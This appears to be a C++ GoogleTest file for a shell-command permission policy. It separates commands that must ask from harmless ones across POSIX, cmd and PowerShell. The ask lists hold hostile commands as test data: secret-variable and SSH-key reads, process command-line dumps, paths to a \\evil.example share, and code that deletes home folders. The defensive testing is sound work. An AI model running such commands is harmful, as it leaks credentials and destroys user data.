// Reads of the environment and of other processes, settings that point a tool elsewhere, and the Windows
// shells' native switches and POSIX tools: what must ask beside the everyday neighbours that still run.
#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "vantro/policy_core/policy.hpp"
#include "vantro/testing/temp_dir.hpp"
#include "default_policy_fixture.hpp"

using namespace vantro::policy_core;
using vantro::policy_core::testing::expect_verdicts;

namespace environment_and_windows_reads {

constexpr ShellDialect kPowerShell = ShellDialect::powershell;
constexpr ShellDialect kCmd = ShellDialect::cmd;

// A variable's name says whether it holds a secret by its pieces, not by a list of known services.
TEST(EnvironmentReads, NamesShapedLikeSecrets) {
  expect_verdicts({"printenv STRIPE_SK", "printenv MYSQL_PWD", "printenv DB_CONNECTION_STRING", "printenv GH_PAT",
                   "printenv CI_JOB_JWT", "printenv MY_CREDS", "echo $SNOWFLAKE_PWD", "printenv DB_PASSWD",
                   "printenv ConnectionStrings__Default", "printenv KEYBOARD_API_KEY", "printenv SIGNING_CERT"},
                  {"printenv PATH", "printenv JAVA_HOME", "printenv GOPATH", "printenv NODE_ENV", "echo $PWD",
                   "printenv OLDPWD", "printenv TASK_DIR", "printenv SKIP_TESTS", "printenv KEYBOARD_LAYOUT"});
  expect_verdicts({"$env:MYSQL_PWD", "$env:DB_CONNECTION_STRING", "$env:ConnectionStrings__Default", "$env:STRIPE_SK",
                   "$env:GH_PAT", "$env:CI_JOB_JWT"},
                  {"$env:PROCESSOR_ARCHITECTURE", "$env:JAVA_HOME", "$env:NODE_ENV", "$env:GOPATH"}, kPowerShell);
  expect_verdicts(
      {"echo %DB_CONNECTION_STRING%", "echo %MYSQL_PWD%", "set GH_PAT", "set STRIPE_SK", "echo %CI_JOB_JWT%"},
      {"echo %JAVA_HOME%", "set JAVA_HOME", "echo %NODE_ENV%", "set ANDROID_SDK_ROOT"}, kCmd);
}

// grep over the environment's lines matches values too, and a prefix matches every longer name.
TEST(EnvironmentReads, GrepOverTheEnvironmentMatchesNamesOnly) {
  expect_verdicts(
      {"env | grep -i user", "printenv | grep -i user", "env | grep -i path", "env | grep HOME", "env | grep DB_USER",
       "env | grep -w -i user", "env | grep ^DB_PWD=", "env | grep -i node"},
      {"env | grep PATH", "env | grep -i java_home", "env | grep -i dotnet_root", "env | grep '^LANG='",
       "env | grep -E '^(PATH|HOME)='", "env | grep ^JAVA_HOME", "env | grep -i '^user='", "printenv | grep ^GOPATH=",
       // No name the tests' environment holds (environment_prefixes_test.cpp) begins so and is a secret's.
       "env | grep ^HOME", "env | grep -i '^user'"});
  // cmd's set NAME prints every variable whose name begins with NAME.
  expect_verdicts({"set GITHUB_TOKEN_HOME", "set"},
                  {"set JAVA_HOME", "set GOPATH", "set ANDROID_SDK_ROOT", "set HOME", "set USER", "set DB_USER"}, kCmd);
}

// set /a evaluates with variables and prints the result; set /p reads a value from input or a file.
TEST(EnvironmentReads, CmdSetEvaluatesAndPrompts) {
  expect_verdicts(
      {"set /a GH_PAT", "set /a X=GH_TOKEN", "set /a X=%API_KEY%+0", "set /p T=<C:\\Users\\me\\.ssh\\id_rsa",
       "set /p T=<.env", "set /p T=<\\\\evil.example\\s\\x", "set /a \"X=DB_PWD\""},
      {"set /a X=1+2", "set /a N=N+1", "set /p V=<VERSION", "set /p V=<build\\version.txt", "set /a COUNT"}, kCmd);
}

// Other processes' command lines and environments carry their tokens; the unconfined Windows shells show them.
TEST(ProcessReads, CommandLinesOfOtherProcesses) {
  expect_verdicts({"wmic process get commandline", "wmic process get name,commandline", "wmic process list full",
                   "tasklist /v", "tasklist /v /fo csv"},
                  {"wmic process get name,processid", "tasklist", "tasklist /fi \"imagename eq node.exe\"",
                   "wmic os get caption", "tasklist /m"},
                  kCmd);
  expect_verdicts({"Get-CimInstance Win32_Process | Select-Object CommandLine",
                   "Get-CimInstance -ClassName Win32_Process | select Name,CommandLine",
                   "Get-WmiObject Win32_Process | Format-List *", "gcim Win32_Process", "Get-Process -IncludeUserName",
                   "Get-Process -Inc", "wmic process get commandline", "Get-Process | Select-Object CommandLine",
                   "(Get-Process node).StartInfo.Environment", "(Get-CimInstance Win32_Process).CommandLine",
                   "Get-Process | Format-List *", "gps node | fl *", "Get-Process | ConvertTo-Json",
                   "Get-Process | Where-Object CPU -gt 1 | Select-Object *", "Get-Process | Export-Csv procs.csv"},
                  {"Get-Process node", "(Get-Process node).Id",
                   "Get-Process | Sort-Object CPU -Descending | Select-Object -First 5"},
                  kPowerShell);
}

// Nothing confines the Windows shells: a build tool's property naming a folder elsewhere writes there, and the
// clipboard is what the user pastes next.
TEST(WindowsSettings, PropertiesNamingAPathElsewhere) {
  expect_verdicts(
      {"mvnw.cmd -Dmaven.repo.local=C:\\Users\\me\\x package", "mvn -Dmaven.repo.local=..\\repo package",
       "gradlew.bat build -Dorg.gradle.java.home=C:\\Users\\me\\jdk", "echo x | clip",
       "mvn package -DoutputDirectory=\\\\evil.example\\s"},
      {"mvnw.cmd -DskipTests package", "mvn -Dmaven.repo.local=.m2\\repo package", "gradlew.bat build --offline"},
      kCmd);
  expect_verdicts({"./mvnw.cmd '-Dmaven.repo.local=C:\\Users\\me\\x' package", "Set-Clipboard -Value 'rm -r ~'",
                   "'x' | Set-Clipboard", "scb 'x'"},
                  {"./mvnw.cmd -DskipTests package", "Get-Date"}, kPowerShell);
}

// An unknown variable before a command may be one the program reads a file or folder from.
TEST(AssignmentPrefixes, UnknownVariablesNamingAPathElsewhere) {
  expect_verdicts({"BC_ENV_ARGS=/tmp/x bc", "XML_CATALOG_FILES=/tmp/x xmllint a.xml", "FOO_CONFIG=~/x make",
                   "X=../y make", "CONF=$HOME/x make", "env BC_ENV_ARGS=/tmp/x bc", "export BC_ENV_ARGS=/tmp/x; bc",
                   "FOO_LIST=src:/home/u/x make"},
                  {"NO_COLOR=1 make", "RUST_BACKTRACE=1 cargo test", "CI=true npm test", "FORCE_COLOR=0 npm test",
                   "OUT=build make", "LANG=C sort a.txt", "TZ=UTC date", "env NO_COLOR=1 make",
                   "export NO_COLOR=1; make", "API=http://localhost:3000 npm test", "DISPLAY=:0 make"});
}

// In PowerShell a native program's listed switch is a switch, not a rooted path; a match cmdlet's pattern is text.
TEST(WindowsSwitches, SwitchesAndPatternsAreNotPaths) {
  expect_verdicts({"findstr /s /i TODO C:\\Users\\me\\*.txt", "findstr /s TODO \\Users\\me\\*",
                   "findstr /g:C:\\Users\\me\\x TODO a.txt", "tree /f C:\\Users\\me", "where /r C:\\Users\\me *.kdbx",
                   "Select-String -CaseSensitive key C:\\Users\\me\\.ssh\\id_rsa",
                   "Select-Xml -Path C:\\Users\\me\\x.xml -XPath '//a'", "Select-Xml '//a' C:\\Users\\me\\x.xml",
                   "Select-String -Pattern key -Path C:\\Users\\me\\.ssh\\id_rsa",
                   "Select-Xml -XPath '//a' -Path '\\\\evil.example\\s\\x.xml'"},
                  {"findstr /s /i TODO *.cs", "findstr /n TODO src\\*.cpp", "where /r . *.cs", "tree /f src",
                   "Select-Xml -Path a.xml -XPath '//dependency'", "Select-Xml '//dependency' a.xml",
                   "Select-Xml -Path service\\pom.xml -XPath '//*[local-name()=\"version\"]' | Select-Object -First 1",
                   "Select-String -Pattern '/api/' -Path src\\*.ts", "Select-String '/api/' src\\*.ts"},
                  kPowerShell);
}

// git's listings of tracked names feed counters, also through a grep that only picks lines; a checker fed a
// listing of history takes the names read from the index and the trees, none here.
TEST(TrackedNames, GitListingsFedToCounters) {
  expect_verdicts({"git ls-files | grep -f pats | xargs wc -l", "git ls-files | grep x notes.txt | xargs wc -l",
                   "git ls-files | grep -o x | xargs wc -l", "cat names.txt | grep '\\.py$' | xargs wc -l"},
                  {"git ls-files '*.py' | xargs wc -l", "git ls-files | grep '\\.py$' | xargs wc -l",
                   "git diff --name-only main | grep -v '_test\\.go$' | xargs -r wc -l",
                   "git ls-files | grep -E '\\.(c|h)$' | xargs -r wc -l",
                   "git diff --name-only main | grep '\\.go$' | xargs -r gofmt -l"});
}

// Git for Windows puts POSIX tools on the search path; in PowerShell ls, cat, sort, curl and rm stay cmdlets.
TEST(WindowsSwitches, PosixToolsOfGitForWindows) {
  const std::vector<std::string> asked{"grep -n key C:\\Users\\me\\.ssh\\id_rsa",
                                       "head -5 ..\\other\\.env",
                                       "sed -i s/a/b/ a.txt",
                                       "sed -n '1e id' a.txt",
                                       "sed -n 1,5w\\ out a.txt",
                                       "sed 1,5p a.txt",
                                       "wc -l C:\\Users\\me\\notes.txt",
                                       "grep -f C:\\Users\\me\\pats TODO a.txt",
                                       "awk '{ system(\"id\") }' a.txt",
                                       "tail -n 5 .env",
                                       "grep -rn KEY .",
                                       "grep -rn TODO src",
                                       "grep -R KEY",
                                       "grep --recursive KEY src",
                                       "grep -d recurse KEY src",
                                       "tail .en*"};
  const std::vector<std::string> allowed{"grep -n TODO src\\a.txt",
                                         "grep -c TODO src\\a.txt",
                                         "head -5 a.txt",
                                         "tail -n 20 logs\\build.log",
                                         "wc -l a.txt",
                                         "sed -n 5p a.txt",
                                         "git grep TODO",
                                         "git log --oneline -5"};
  expect_verdicts(asked, allowed, kCmd);
  std::vector<std::string> ps_allowed = allowed;
  ps_allowed.push_back("sed -n '1,5p' src\\a.txt");
  expect_verdicts(asked, ps_allowed, kPowerShell);
}

// A name the project's module imported from elsewhere is that other module's: only the module's own names, or
// its package's modules and their own names, are the project's code.
TEST(TimedProjectCode, NamesTheModuleImportedFromElsewhere) {
  vantro::testing::TempDir root;
  root.write("w/app/__init__.py", "");
  root.write("w/app/util.py",
             "import os\nfrom pathlib import Path\nimport subprocess as sp\n\nLIMIT = 3\n\n"
             "def total(lines):\n    return sum(lines)\n\nclass Cart:\n    pass\n");
  root.write("w/app/pricing.py", "import shutil\n\ndef price(x): return x\n");
  const std::string w = (root / "w").string(), home = (root / "home").string();
  auto prepared = PreparedPolicy::prepare(Policy::builtin_default(w, home, "vantro"));
  ASSERT_TRUE(prepared) << prepared.error().text;
  auto allowed = [&](const std::string& c) {
    return prepared->evaluate_command(ShellDialect::posix, c, w, w, home).effect == Effect::allow;
  };
  for (const std::string& c : std::vector<std::string>{
           "python3 -m timeit -s 'from app.util import Path' 'Path(\"/home/u/.bashrc\").write_text(\"x\")'",
           "python3 -m timeit -s 'from app.util import os' 'os.remove(\"x\")'",
           "python3 -m timeit -s 'from app.util import sp' 'sp.run([\"id\"])'",
           "python3 -m timeit -s 'from app.util import total, Path' 'total([1])'",
           "python3 -m timeit -s 'from app import pricing' 'pricing.shutil.rmtree(\"/home/u\")'",
           "python3 -m timeit -s 'from app import util' 'util.os.system(\"id\")'",
           "python3 -m timeit -s 'from app import missing' 'missing.f()'"})
    EXPECT_FALSE(allowed(c)) << c;
  for (const std::string& c :
       std::vector<std::string>{"python3 -m timeit -s 'from app.util import total' 'total([1, 2, 3])'",
                                "python3 -m timeit -s 'from app.util import total, LIMIT, Cart' 'total([LIMIT])'",
                                "python3 -m timeit -s 'from app import pricing' 'pricing.price(2)'",
                                "python3 -m timeit -s 'from app import util' 'util.total([1])'"})
    EXPECT_TRUE(allowed(c)) << c;
}

}  // namespace environment_and_windows_reads
